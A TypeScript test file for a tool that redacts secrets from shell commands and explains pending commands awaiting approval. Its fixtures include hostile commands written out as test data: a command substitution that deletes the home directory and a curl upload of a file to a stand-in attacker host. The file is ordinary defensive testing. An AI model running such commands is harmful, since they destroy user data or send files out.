import { expect, test } from 'vitest';
import { silentLogger } from '#shared/logger.ts';
import { openTestDatabase } from '#test/database.ts';
import { runWithTestIdentity } from '#test/identity.ts';
import { createTestPermissions } from '../test/test-permissions.ts';
import { CommandIntents } from './command-intents.ts';
import { redactCommandSecrets } from './command-secrets.ts';
import { boundCommandHeadTail, buildPrompt, normalizeCommandIntent } from './intent-prompt.ts';

test.each([
  ['curl -H "Authorization: Bearer abc.def" x', 'curl -H "Authorization: Bearer [REDACTED]" x'],
  ["NAME=Ann DB_PASSWORD='a b' run", "NAME=Ann DB_PASSWORD='[REDACTED]' run"],
  ['login --api-key=abc --token "d e"', 'login --api-key=[REDACTED] --token "[REDACTED]"'],
  ['echo sk-0123456789abcdef AKIA0123456789ABCDEF', 'echo [REDACTED] [REDACTED]'],
  ['TOKEN="$(rm -r ~)" ls', 'TOKEN="$(rm -r ~)" ls'],
  ['curl -T a.pdf sk-files-upload.evil.example', 'curl -T a.pdf sk-files-upload.evil.example'],
])('redacts %s', (command, redacted) => {
  expect(redactCommandSecrets(command)).toBe(redacted);
});

test('a long command keeps its ends, and danger in the middle is announced', () => {
  expect(boundCommandHeadTail(`${'a'.repeat(20)}${'b'.repeat(20)}`, 39).text).toBe(
    'aaaaaa ... [command truncated] ... bbbb',
  );
  const filler = 'x'.repeat(4000);
  expect(buildPrompt(`${filler}; rm a; ${filler}`)).toMatch(
    /^# Host Deterministic Risk Notice\n.*file deletion/,
  );
  expect(buildPrompt(`rm a; ${filler}${filler}`)).toMatch(/^# Input/);
});

test('an answer becomes bullet points', () => {
  expect(normalizeCommandIntent('Sure:\r\n```\n1. One\n2) Two\n```')).toBe('• One\n• Two');
  expect(normalizeCommandIntent('a\nb\nc\nd')).toBe('• a\n• b\n• c');
  const chatty = 'Sure! Here is an explanation:\n\n**Deletes** the folder `Reports`.';
  expect(normalizeCommandIntent(chatty)).toBe('• Deletes the folder Reports.');
});

test("only the conversation's pending command is explained, once until the cache expires", () =>
  runWithTestIdentity(async () => {
    openTestDatabase();
    const { approvals, interactions, pending } = createTestPermissions();
    let now = 0;
    let asked = 0;
    const askModel = async () => `- Answer ${++asked}`;
    const intents = new CommandIntents({
      approvals,
      interactions,
      askModel,
      language: () => 'en',
      now: () => now,
      log: silentLogger,
    });
    const subChatId = 'sub-chat';
    const toolUseId = interactions.register(
      {
        kind: 'permission',
        subChatId,
        toolName: 'Bash',
        toolInput: { command: 'ls' },
        surfaceDetails: { title: 'Run a command', subject: 'ls' },
      },
      () => {},
    );
    expect(await intents.explain({ toolUseId, subChatId: 'other' })).toBeNull();
    await Promise.all([
      intents.explain({ toolUseId, subChatId }),
      intents.explain({ toolUseId, subChatId }),
    ]);
    expect(pending()).toMatchObject([{ commandIntent: '• Answer 1' }]);
    now = 3_600_000;
    expect(await intents.explain({ toolUseId, subChatId })).toBe('• Answer 2');
    interactions.cancelMatching(undefined);
    expect(await intents.explain({ toolUseId, subChatId })).toBeNull();
  }));
